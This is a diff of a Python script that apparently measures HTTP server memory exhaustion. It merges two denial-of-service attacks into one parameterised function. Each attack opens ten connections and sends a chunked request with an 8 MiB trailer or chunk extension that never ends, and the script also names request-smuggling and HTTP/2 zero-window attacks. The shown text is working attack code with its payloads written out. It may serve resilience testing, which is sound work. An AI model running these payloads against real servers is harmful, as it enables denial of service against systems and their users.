@@ -126,26 +126,18 @@ def header_fields():
     return held, "20 conns, server took %d KiB of 40 MiB" % (took // 1024)
 
 
-def trailer():
-    held = []
-    took = 0
-    for _ in range(10):
-        s = tcp(HTTP)
-        took += send_quietly(s, b"GET /a.txt HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n0\r\n"
-                             + b"x: y\r\n" * (8 * 1024 * 1024 // 6))
-        held.append(s)
-    return held, "10 conns, server took %d KiB of 80 MiB" % (took // 1024)
-
-
-def chunk_extension():
-    held = []
-    took = 0
-    for _ in range(10):
-        s = tcp(HTTP)
-        took += send_quietly(s, b"GET /a.txt HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n5;"
-                             + b"e" * (8 * 1024 * 1024))
-        held.append(s)
-    return held, "10 conns, server took %d KiB of 80 MiB" % (took // 1024)
+def endless_body(body):
+    """Ten connections each sending a chunked request whose body never ends within its cap."""
+    def attack():
+        held = []
+        took = 0
+        for _ in range(10):
+            s = tcp(HTTP)
+            took += send_quietly(s, b"GET /a.txt HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n"
+                                 + body)
+            held.append(s)
+        return held, "10 conns, server took %d KiB of %d MiB" % (took // 1024, 10 * len(body) >> 20)
+    return attack
 
 
 def smuggling():
@@ -243,8 +235,8 @@ def main():
     soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
     resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
     measure("1 header of minimal fields, never ended", header_fields)
-    measure("2 chunked trailer of 8 MiB", trailer)
-    measure("3 chunk extension of 8 MiB", chunk_extension)
+    measure("2 chunked trailer of 8 MiB", endless_body(b"0\r\n" + b"x: y\r\n" * (8 * 1024 * 1024 // 6)))
+    measure("3 chunk extension of 8 MiB", endless_body(b"5;" + b"e" * (8 * 1024 * 1024)))
     measure("4 Transfer-Encoding: gzip + request behind", smuggling)
     measure("6 h2 window 0, 250 streams, 100 KB file", no_window_streams)
     measure("7 h2 window 0, multi-range by HPACK", multirange)
